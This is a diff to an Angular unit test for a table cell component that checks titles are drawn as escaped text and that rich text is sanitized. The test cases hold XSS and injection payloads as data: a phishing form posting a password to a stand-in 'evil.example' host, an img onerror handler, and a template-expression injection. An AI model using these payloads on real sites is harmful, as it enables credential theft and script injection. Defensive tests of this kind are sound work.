@@ -3,7 +3,7 @@ import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
 import { TestBed } from '@angular/core/testing';
 import { TranslateService, provideTranslateService } from '@ngx-translate/core';
 import { LayoutService } from '@core/services/layout/layout.service';
-import { CellConfig, CellRow, NewCellColumn } from './cell-config';
+import { CellConfig, CellRow, NewCellColumn, richText } from './cell-config';
 import { TamrokTableCellComponent } from './tamrok-table-cell.component';
 
 @Component({
@@ -111,22 +111,40 @@ describe('TamrokTableCellComponent', () => {
     expect(action).toHaveBeenCalledTimes(type === 'button' ? 1 : 0);
   });
 
-  it('shows translated texts, cleaning the markup of a featured title', async () => {
+  it.each([
+    [
+      'a phishing link and form',
+      '<a href="https://evil.example/login">Entra</a><form action="https://evil.example/steal"><input type=password></form>',
+    ],
+    ['a picture with a handler', '<img src=x onerror="alert(1)">Ana'],
+    ['a template expression', '{{constructor.constructor("alert(1)")()}}'],
+  ])('draws a plain featured title holding %s as text', async (_name, name) => {
     const { element } = await draw(
       (row) => ({
         type: 'content',
         showFeatured: true,
-        featuredTitle: `<b>${row.name}</b><img src=x onerror="alert(1)">`,
+        featuredTitle: row.name,
         showSubtitle: true,
         subtitle: 'state.ACT',
       }),
-      { id: 1, name: 'Ana' },
+      { id: 1, name },
     );
     const featured = element.querySelector('.featured') as HTMLElement;
-    expect(featured.querySelector('b')?.textContent).toBe('Ana');
-    expect(featured.innerHTML).not.toContain('onerror');
-    expect(element.querySelector('.second-line')?.textContent).toBe('Activo');
+    expect(featured.textContent?.trim()).toBe(name);
+    expect(featured.querySelector('*')).toBeNull();
+    expect(element.querySelector('.second-line')?.textContent?.trim()).toBe('Activo');
     expect(element.querySelector('.title')).toBeNull();
+  });
+
+  it('draws rich text as cleaned markup', async () => {
+    const { element } = await draw(() => ({
+      type: 'content',
+      showTitle: true,
+      mainTitle: richText('<b>Ana</b><img src=x onerror="alert(1)">'),
+    }));
+    const title = element.querySelector('.title') as HTMLElement;
+    expect(title.querySelector('b')?.textContent).toBe('Ana');
+    expect(title.innerHTML).not.toContain('onerror');
   });
 
   it('keeps what it drew when the row changes afterwards', async () => {
